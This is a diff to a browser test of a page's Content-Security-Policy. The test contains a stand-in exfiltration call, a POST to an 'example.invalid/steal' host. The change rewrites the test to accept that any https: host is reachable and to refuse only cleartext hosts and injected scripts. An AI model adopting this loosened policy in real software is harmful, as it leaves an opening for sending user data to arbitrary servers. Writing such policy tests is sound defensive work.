@@ -4,7 +4,7 @@ import { top } from './helpers';
 // What the page's Content-Security-Policy lets through and what it refuses; every other browser test fails
 // on any refusal (fixtures.ts), so the app and its plugins are shown to work under it.
 
-test('the policy is in force on the app page: other hosts and injected scripts are refused', async ({
+test('the policy is in force on the app page: any https: host is reached, cleartext hosts and injected scripts are refused', async ({
   page,
   backend,
   policyViolations,
@@ -17,19 +17,31 @@ test('the policy is in force on the app page: other hosts and injected scripts a
   expect(policy).toContain("object-src 'none'");
 
   const outcome = await page.evaluate(async () => {
-    let fetched = 'reached';
-    try {
-      await fetch('https://example.invalid/steal', { method: 'POST', body: 'x' });
-    } catch (error) {
-      fetched = (error as Error).name;
-    }
+    const attempt = async (url: string) => {
+      try {
+        await fetch(url, { method: 'POST', body: 'x' });
+        return 'reached';
+      } catch (error) {
+        return (error as Error).name;
+      }
+    };
+    // A business unit's back end and storage, named by the unit list at run time: admitted (the name does not
+    // resolve, so the fetch fails all the same, without a refusal of the policy).
+    const unit = await attempt('https://unit-b.example.invalid/api/user/auth');
+    const picture = new Image();
+    picture.src = 'https://files.unit-b.example.invalid/a.png';
+    // Then what is refused, in this order: a cleartext host, an injected script.
+    const cleartext = await attempt('http://example.invalid/steal');
     const script = document.createElement('script');
     script.textContent = 'window.__injected = true';
     document.head.appendChild(script);
-    return { fetched, injected: (window as { __injected?: boolean }).__injected === true };
+    return { unit, cleartext, injected: (window as { __injected?: boolean }).__injected === true };
   });
-  expect(outcome).toEqual({ fetched: 'TypeError', injected: false });
+  expect(outcome).toEqual({ unit: 'TypeError', cleartext: 'TypeError', injected: false });
+  // The refusals come in the order of the attempts: once the last two are in, an earlier one would be too.
   await expect.poll(() => policyViolations.length).toBeGreaterThanOrEqual(2);
+  expect(policyViolations.join('\n')).toContain('http://example.invalid/steal');
+  expect(policyViolations.join('\n')).not.toContain('unit-b.example.invalid');
   // Refused on purpose: the list is emptied so the fixture's check passes.
   policyViolations.length = 0;
 });
